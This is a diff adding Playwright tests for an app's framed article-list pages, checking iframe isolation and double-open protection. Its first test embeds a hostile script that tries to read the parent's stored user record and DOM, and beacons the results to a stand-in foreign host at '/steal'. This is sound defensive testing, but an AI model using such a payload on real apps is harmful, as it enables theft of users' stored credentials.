@@ -1,0 +1,64 @@
+import type { FrameLocator, Page } from '@playwright/test'
+import { test, expect, stack, storedUser, type AppOptions } from './support/fixtures'
+
+const SIGNED_IN = { first: 'false', user: storedUser('1001'), skindata: 'has' }
+const LIST = '/App.php/Shops/wzlist/types/2'
+
+async function openArticles(openApp: (o?: Partial<AppOptions>) => Promise<Page>, settings: Record<string, unknown> = {}): Promise<Page> {
+  const page = await openApp({ prefs: SIGNED_IN, settings })
+  await page.getByRole('tab', { name: '美肤', exact: true }).click()
+  await expect(page.getByTestId('skin-card')).toBeVisible()
+  await page.getByRole('tab', { name: '美肤心得' }).click()
+  return page
+}
+
+const listFrame = (page: Page): FrameLocator => page.getByTestId('article-tab').frameLocator('iframe')
+
+const hostilePage = (script: string) =>
+  `<!doctype html><html><head><meta charset="utf-8"></head><body><p id="done">…</p><script>${script}</script></body></html>`
+
+test.describe('framed server pages', () => {
+  test('a page served from the app\'s own origin reads nothing of the app and opens nothing', async ({ openApp, appUrl, standIn }) => {
+    // The API proxied to the app's origin: the article list then shares the app's origin.
+    standIn.scriptNext(LIST, {
+      body: hostilePage(`var out=[];
+try{out.push('parent:'+parent.localStorage.getItem('CapacitorStorage.user'))}catch(e){out.push('parent-blocked')}
+try{out.push('nav:'+typeof parent.document.querySelector('#app'))}catch(e){out.push('dom-blocked')}
+try{window.jsObjmfwzdetail.postMessage('101');out.push('object-used')}catch(e){out.push('no-object')}
+parent.postMessage({channel:'jsObjmfwzdetail',message:'102'},'*');
+new Image().src='${standIn.foreignUrl}/steal?d='+encodeURIComponent(out.join('|'));
+document.getElementById('done').textContent=out.join('|');`),
+    })
+    const page = await openArticles(openApp, { baseUrl: appUrl + 'App.php' })
+    await expect.poll(() => standIn.requests('/steal').length).toBe(1)
+    const report = decodeURIComponent(standIn.requests('/steal')[0].query)
+    expect(report).toContain('parent-blocked')
+    expect(report).toContain('dom-blocked')
+    expect(report).toContain('no-object')
+    expect(report).not.toContain('1001')
+    await page.waitForTimeout(500)
+    expect(await stack(page)).toEqual(['/'])
+  })
+
+  test('a list page covered by the article it opened opens nothing more', async ({ openApp, standIn }) => {
+    // The server's list page keeps posting, as a faulty page beneath another screen would.
+    standIn.scriptNext(LIST, {
+      body: hostilePage(`var n=0;setInterval(function(){n++;parent.postMessage({channel:'jsObjmfwzdetail',message:String(100+n)},'*');document.getElementById('done').textContent=String(n)},150);`),
+    })
+    const page = await openArticles(openApp)
+    await expect.poll(() => stack(page)).toEqual(['/', 'free'])
+    await expect(listFrame(page).locator('#done')).toHaveText(/^([5-9]|\d\d+)$/)
+    expect(await stack(page)).toEqual(['/', 'free'])
+    // Back on top, the page acts again (and once more only).
+    await page.goBack()
+    await expect.poll(() => stack(page)).toEqual(['/', 'free'])
+  })
+
+  test('a double tap on an article opens it once', async ({ openApp }) => {
+    const page = await openArticles(openApp)
+    await listFrame(page).getByRole('link', { name: /毛孔粗大/ }).dblclick()
+    await expect.poll(() => stack(page)).toEqual(['/', 'free'])
+    await page.waitForTimeout(400)
+    expect(await stack(page)).toEqual(['/', 'free'])
+  })
+})
